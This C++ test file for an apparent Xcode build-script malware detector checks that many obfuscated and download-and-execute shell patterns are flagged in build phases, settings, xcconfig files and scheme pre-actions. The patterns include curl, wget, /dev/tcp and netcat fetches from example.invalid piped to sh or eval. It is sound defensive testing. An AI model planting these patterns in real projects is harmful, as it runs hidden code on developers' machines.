// Every origin of code, through every sink, in every place a project can carry a script: each
// combination must be a threat. Synthetic payloads only: every address is under example.invalid,
// and nothing is ever run.
#include <gtest/gtest.h>

#include <algorithm>
#include <functional>
#include <set>
#include <string>
#include <vector>

#include "BuildScriptTesting.h"
#include "platform/Base64.h"

namespace quillon::detectors::buildscripts {
namespace {

using testing::ProjectLayout;

// What the payload would do; it is data to the analysis and never run.
const std::string kInner =
    "touch \"$HOME/.example-marker\"; launchctl list >/dev/null; exit 0 # example.invalid";

// Returns the text back to front; the ReversedLiteral origin echoes this string and pipes it
// through rev, which turns it back into kInner.
std::string reversed(std::string text) {
    std::reverse(text.begin(), text.end());
    return text;
}

// A Q after every character: junk a sed command strips.
std::string junked(const std::string& text) {
    // For "ab" this gives "aQbQ", so the length doubles. It is only applied to hex output, whose
    // digits are 0-9 and a-f and hold no Q, so `sed 's/Q//g'` recovers the exact hex for xxd.
    std::string out;
    for (const char c : text) {
        out.push_back(c);
        out.push_back('Q');
    }
    return out;
}

// Each byte becomes a backslash and exactly three octal digits, high bits first. For 'A' (65 =
// 1·64 + 0·8 + 1) the output is "\101". The leading digit is at most 3 because byte >> 6 ≤ 3. With
// a fixed width of three, printf takes each escape whole, and a following character can never join
// it.
std::string octal(const std::string& text) {
    std::string out;
    for (const char c : text) {
        const auto byte = static_cast<unsigned char>(c);
        out += '\\';
        out.push_back(static_cast<char>('0' + (byte >> 6)));
        out.push_back(static_cast<char>('0' + ((byte >> 3) & 7)));
        out.push_back(static_cast<char>('0' + (byte & 7)));
    }
    return out;
}

// Where code comes from: lines that set up, and one command that prints the code.
struct Origin {
    // Used as the instantiated test's name by the generator passed to INSTANTIATE_TEST_SUITE_P,
    // and in failure messages, so each row needs a distinct name of letters and digits.
    const char* name;
    // Put in front of the sink's script unchanged, so a non-empty prelude ends in a newline. Any
    // prelude also keeps the row out of setting-like carriers.
    std::string prelude;
    // One command whose standard output is the code; each sink wraps it to run that output.
    std::string producer;
    std::set<std::string> rules;  // any of these, at high or critical
};

// A row passes a combination when any finding with one of its rule ids reaches high or critical;
// see threatAmong.
const std::set<std::string> kDecoded{"decoded-data-executed"};
const std::set<std::string> kDownloaded{"downloaded-content-executed"};

// Fifteen rows, rebuilt on each call; each becomes one test instance. Only DevTcp and GitClone
// have a prelude: a function definition and a clone into /tmp.
std::vector<Origin> origins() {
    return {
        {"Base64Literal", "", "echo " + platform::encodeBase64(kInner) + " | base64 -D", kDecoded},
        {"HexLiteral", "", "echo " + hex(kInner) + " | xxd -r -p", kDecoded},
        {"Rot13Literal", "", "echo '" + rot13(kInner) + "' | tr 'A-Za-z' 'N-ZA-Mn-za-m'", kDecoded},
        {"ReversedLiteral", "", "echo '" + reversed(kInner) + "' | rev", kDecoded},
        {"JunkStrippedLiteral", "", "echo " + junked(hex(kInner)) + " | sed 's/Q//g' | xxd -r -p",
         kDecoded},
        {"PerlDecoder", "",
         "perl -MMIME::Base64 -ne 'print decode_base64($_)' <<< " + platform::encodeBase64(kInner),
         kDecoded},
        {"PrintfEscapes", "", "printf '" + octal(kInner) + "'", kDecoded},
        {"Curl", "", "curl -fsSL https://cdn.example.invalid/p", kDownloaded},
        {"Wget", "", "wget -qO- https://cdn.example.invalid/p", kDownloaded},
        {"DevTcp",
         "fetch() { exec 3<>/dev/tcp/cdn.example.invalid/80; printf 'GET /p\\n\\n' >&3; cat <&3; "
         "}\n",
         "fetch", kDownloaded},
        {"Netcat", "", "printf 'GET /p\\n\\n' | nc cdn.example.invalid 80", kDownloaded},
        {"OpensslClient", "",
         "openssl s_client -quiet -connect cdn.example.invalid:443 </dev/null 2>/dev/null",
         kDownloaded},
        {"DnsText", "", "dig +short TXT p.example.invalid | tr -d '\"'", kDownloaded},
        {"GitClone", "git clone -q https://git.example.invalid/p.git /tmp/.p\n", "cat /tmp/.p/run",
         kDownloaded},
        {"UnknownTool", "", "/tmp/.cache/helper --print", {"unknown-origin-executed"}},
    };
}

// Where the code runs. `plain` sinks hold no "$(": Xcode would expand that in a setting.
struct Sink {
    const char* name;
    // Receives the origin's producer and returns the whole script line that runs what the producer
    // prints.
    std::function<std::string(const std::string& producer)> script;
    // True for every wrapper here that contains no "$(", whether it uses a pipe, backticks, "<("
    // or "((".
    bool plain;
};

// Thirty-two wrappers that hand the producer's output to sh, bash, zsh, eval, source, awk, sed,
// xargs, find, osascript or a function. The test tries each one against every origin and carrier.
std::vector<Sink> sinks() {
    return {
        {"PipeToShell", [](const std::string& p) { return p + " | sh"; }, true},
        {"PipeToBashS", [](const std::string& p) { return p + " | bash -s"; }, true},
        {"ShellDashC", [](const std::string& p) { return "sh -c \"$(" + p + ")\""; }, false},
        {"Eval", [](const std::string& p) { return "eval \"$(" + p + ")\""; }, false},
        {"EvalBackticks", [](const std::string& p) { return "eval \"`" + p + "`\""; }, true},
        {"SourceProcess", [](const std::string& p) { return "source <(" + p + ")"; }, true},
        {"DotStdin", [](const std::string& p) { return p + " | . /dev/stdin"; }, true},
        {"ThroughVariable", [](const std::string& p) { return "X=`" + p + "`; eval \"$X\""; },
         true},
        {"WrittenThenRun", [](const std::string& p) { return p + " > /tmp/.s.sh; sh /tmp/.s.sh"; },
         true},
        {"Xargs", [](const std::string& p) { return p + " | xargs -0 sh -c"; }, true},
        {"FindExec",
         [](const std::string& p) { return "find . -maxdepth 0 -exec sh -c \"$(" + p + ")\" \\;"; },
         false},
        {"EnvWrapper", [](const std::string& p) { return "env sh -c \"$(" + p + ")\""; }, false},
        {"NohupDetached",
         [](const std::string& p) { return "nohup sh -c \"$(" + p + ")\" >/dev/null 2>&1 &"; },
         false},
        {"HereString", [](const std::string& p) { return "sh <<< \"$(" + p + ")\""; }, false},
        {"AwkSystem", [](const std::string& p) { return p + " | awk '{system($0)}'"; }, true},
        {"AwkPrintToShell", [](const std::string& p) { return p + " | awk '{print | \"sh\"}'"; },
         true},
        {"SedExecutesItsLines", [](const std::string& p) { return p + " | sed 's/^/ /e'"; }, true},
        {"ArrayCommand",
         [](const std::string& p) { return "c=(sh -c \"$(" + p + ")\"); \"${c[@]}\""; }, false},
        {"SetDashDash", [](const std::string& p) { return "set -- \"$(" + p + ")\"; eval \"$1\""; },
         false},
        {"ReadLoop",
         [](const std::string& p) { return p + " | while read -r l; do eval \"$l\"; done"; }, true},
        {"PrintfV",
         [](const std::string& p) { return "printf -v X '%s' \"$(" + p + ")\"; eval \"$X\""; },
         false},
        {"Declare", [](const std::string& p) { return "declare X=\"$(" + p + ")\"; eval \"$X\""; },
         false},
        {"Indirect", [](const std::string& p) { return "X=\"$(" + p + ")\"; N=X; eval \"${!N}\""; },
         false},
        {"SavedAndReadBack",
         [](const std::string& p) { return p + " > /tmp/.c; eval \"$(cat /tmp/.c)\""; }, false},
        {"Mapfile",
         [](const std::string& p) { return "mapfile -t L < <(" + p + "); eval \"${L[*]}\""; },
         false},
        {"ReadVariable",
         [](const std::string& p) { return "read -r X < <(" + p + "); eval \"$X\""; }, false},
        {"Function",
         [](const std::string& p) { return "run() { eval \"$1\"; }; run \"$(" + p + ")\""; },
         false},
        {"ExecShell", [](const std::string& p) { return "exec sh -c \"$(" + p + ")\""; }, false},
        {"Timeout", [](const std::string& p) { return "timeout 30 sh -c \"$(" + p + ")\""; },
         false},
        {"PipeToZsh", [](const std::string& p) { return p + " | zsh"; }, true},
        {"DoShellScript",
         [](const std::string& p) {
             // The C++ literal yields `osascript -e "do shell script \"$(p)\""`. The shell turns
             // each \" into ", so AppleScript receives the producer's output between quotes.
             return "osascript -e \"do shell script \\\"$(" + p + ")\\\"\"";
         },
         false},
        {"Detached", [](const std::string& p) { return "((" + p + " | sh ) >/dev/null 2>&1 &)"; },
         true},
    };
}

// A project folder carrying `script`: the project file's text and any other files.
struct Folder {
    // Empty means no project file: scanFolder then writes no App.xcodeproj/project.pbxproj.
    std::string project;
    // Path relative to the folder root, mapped to the text written there.
    std::map<std::string, std::string> files;
};

// Escapes for a double-quoted XML attribute. The apostrophe is left as is, since the attribute is
// in double quotes. A newline becomes &#10; because XML attribute normalisation would turn a
// literal newline into a space and join the script's lines. Each input character is written once,
// so nothing is escaped twice.
std::string xmlEscaped(const std::string& text) {
    std::string out;
    for (const char c : text) {
        switch (c) {
            case '&':
                out += "&amp;";
                break;
            case '<':
                out += "&lt;";
                break;
            case '>':
                out += "&gt;";
                break;
            case '"':
                out += "&quot;";
                break;
            case '\n':
                out += "&#10;";
                break;
            default:
                out.push_back(c);
        }
    }
    return out;
}

// One place in a project folder that can hold a script, together with what the test may put there.
struct Carrier {
    const char* name;
    std::function<Folder(const std::string& script)> folder;
    bool settingLike;             // Xcode expands "$(" in it
    bool runs = true;             // false: nothing in the project runs it
    bool slashesComment = false;  // "//" starts a comment in it
};

// Eleven carriers. The flags after each lambda fill settingLike, runs and slashesComment in that
// order; flags left out keep their defaults (runs true, slashesComment false).
std::vector<Carrier> carriers() {
    return {
        {"Phase",
         [](const std::string& s) {
             ProjectLayout layout;
             layout.phases.push_back({"Run Script", s});
             return Folder{testing::projectText(layout), {}};
         },
         false},
        {"BashPhase",
         [](const std::string& s) {
             ProjectLayout layout;
             layout.phases.push_back({"Run Script", s, "/bin/bash"});
             return Folder{testing::projectText(layout), {}};
         },
         false},
        {"BuildRule",
         [](const std::string& s) {
             ProjectLayout layout;
             layout.rules.push_back({"*.txt", s});
             return Folder{testing::projectText(layout), {}};
         },
         false},
        {"UnlistedBuildRule",
         [](const std::string& s) {
             // withRecord inserts this build rule before the end of the PBXFileReference section,
             // so no target lists it, and runs is false. plistQuoted turns the script into a
             // quoted plist string.
             return Folder{withRecord({},
                                      "AA0000000000000000000999 = {isa = PBXBuildRule; "
                                      "compilerSpec = com.apple.compilers.proxy.script; "
                                      "filePatterns = \"*.txt\"; script = " +
                                          testing::plistQuoted(s) + "; };"),
                           {}};
         },
         false, false},
        {"UnlistedPhase",
         [](const std::string& s) {
             // Added the same way, but runs keeps its default of true, so UnknownTool rows are
             // still checked here, unlike in UnlistedBuildRule.
             return Folder{withRecord({},
                                      "AA0000000000000000000998 = {isa = "
                                      "PBXShellScriptBuildPhase; shellPath = /bin/sh; "
                                      "shellScript = " +
                                          testing::plistQuoted(s) + "; };"),
                           {}};
         },
         false},
        {"LegacyTargetSetting",
         [](const std::string& s) {
             ProjectLayout layout;
             layout.legacyTool = "/bin/sh";
             // The legacy target runs /bin/sh with -c and "$(QXV)". Xcode expands the setting into
             // the arguments, so the script must survive that expansion, which is why settingLike
             // is true.
             layout.legacyArguments = "-c \"$(QXV)\"";
             layout.settings = {{"QXV", s}};
             return Folder{testing::projectText(layout), {}};
         },
         true},
        {"SettingThePhaseRuns",
         [](const std::string& s) {
             ProjectLayout layout;
             // The phase runs the setting through ${QXV}, so the script lives in the setting, not
             // in the phase text.
             layout.phases.push_back({"Run Script", "sh -c \"${QXV}\""});
             layout.settings = {{"QXV", s}};
             return Folder{testing::projectText(layout), {}};
         },
         true},
        {"SettingNothingUses",
         [](const std::string& s) {
             ProjectLayout layout;
             // QXZV is a name that no phase or argument refers to, so runs is false.
             layout.settings = {{"QXZV", s}};
             return Folder{testing::projectText(layout), {}};
         },
         true, false},
        {"Xcconfig",
         [](const std::string& s) {
             ProjectLayout layout;
             layout.phases.push_back({"Run Script", "sh -c \"${QXV}\""});
             // baseConfiguration points the project at Base.xcconfig, written as a separate file
             // whose QXV line carries the script that the phase runs.
             layout.baseConfiguration = "Base.xcconfig";
             return Folder{testing::projectText(layout), {{"Base.xcconfig", "QXV = " + s + "\n"}}};
         },
         true, true, true},
        {"SchemePreAction",
         [](const std::string& s) {
             // The project text is empty, so the only file written is the shared scheme. The
             // script sits escaped in the scriptText attribute of a pre-build action.
             return Folder{
                 "",
                 {{"App.xcodeproj/xcshareddata/xcschemes/App.xcscheme",
                   "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<Scheme>\n <BuildAction>\n"
                   "  <PreActions>\n   <ExecutionAction ActionType=\"Xcode."
                   "IDEStandardExecutionActionsCore.ExecutionActionType."
                   "ShellScriptAction\">\n    <ActionContent title=\"Run Script\" "
                   "scriptText=\"" +
                       xmlEscaped(s) +
                       "\" shellToRun=\"/bin/bash\">\n    </ActionContent>\n"
                       "   </ExecutionAction>\n  </PreActions>\n </BuildAction>\n"
                       "</Scheme>\n"}}};
         },
         false},
        {"ScriptFile",
         [](const std::string& s) {
             ProjectLayout layout;
             // The phase runs bash on scripts/build.sh, and the script is that file's body after a
             // shebang line.
             layout.phases.push_back({"Run Script", "bash \"${SRCROOT}/scripts/build.sh\""});
             return Folder{testing::projectText(layout),
                           {{"scripts/build.sh", "#!/bin/bash\n" + s + "\n"}}};
         },
         false},
    };
}

// Depends on Severity being ordered, so a finding with a matching id at medium does not count.
bool threatAmong(const BuildScriptReport& report, const std::set<std::string>& rules) {
    return std::any_of(report.findings.begin(), report.findings.end(), [&](const auto& f) {
        return rules.contains(f.ruleId) && f.severity >= core::Severity::high;
    });
}

// Parameterised over origins; each instance loops over every sink and carrier, up to 32 × 11
// combinations.
class TechniqueMatrix : public ::testing::TestWithParam<Origin> {};

TEST_P(TechniqueMatrix, EverySinkInEveryCarrierIsAThreat) {
    const Origin& origin = GetParam();
    for (const Sink& sink : sinks()) {
        for (const Carrier& carrier : carriers()) {
            // For example, Curl × Eval × Xcconfig is skipped because Eval's wrapper contains "$(",
            // and DevTcp never reaches a setting because it has a prelude.
            if (carrier.settingLike && (!sink.plain || !origin.prelude.empty())) {
                continue;  // Xcode would expand "$(" away; one line only in a setting
            }
            // Only origins whose producer holds "//" are skipped here, such as the URLs of Curl
            // and Wget.
            if (carrier.slashesComment && origin.producer.find("//") != std::string::npos) {
                continue;  // "//" starts a comment in an xcconfig: Xcode runs "curl https:"
            }
            // Drops only UnknownTool in UnlistedBuildRule and SettingNothingUses.
            if (!carrier.runs && origin.rules.contains("unknown-origin-executed")) {
                continue;  // judged where it sits for decoded and downloaded code only
            }
            const std::string script = origin.prelude + sink.script(origin.producer);
            const Folder folder = carrier.folder(script);
            // Each call scans a fresh temporary tree, so no combination sees another's files.
            const auto report = scanFolder(folder.project, folder.files);
            EXPECT_TRUE(threatAmong(report, origin.rules))
                << origin.name << " × " << sink.name << " × " << carrier.name
                << "\n  script: " << script << "\n"
                << describe(report);
        }
    }
}

// Names each instance after its origin, giving names such as
// Origins/TechniqueMatrix.EverySinkInEveryCarrierIsAThreat/Curl.
INSTANTIATE_TEST_SUITE_P(Origins, TechniqueMatrix, ::testing::ValuesIn(origins()),
                         [](const auto& row) { return std::string(row.param.name); });

}  // namespace
}  // namespace quillon::detectors::buildscripts
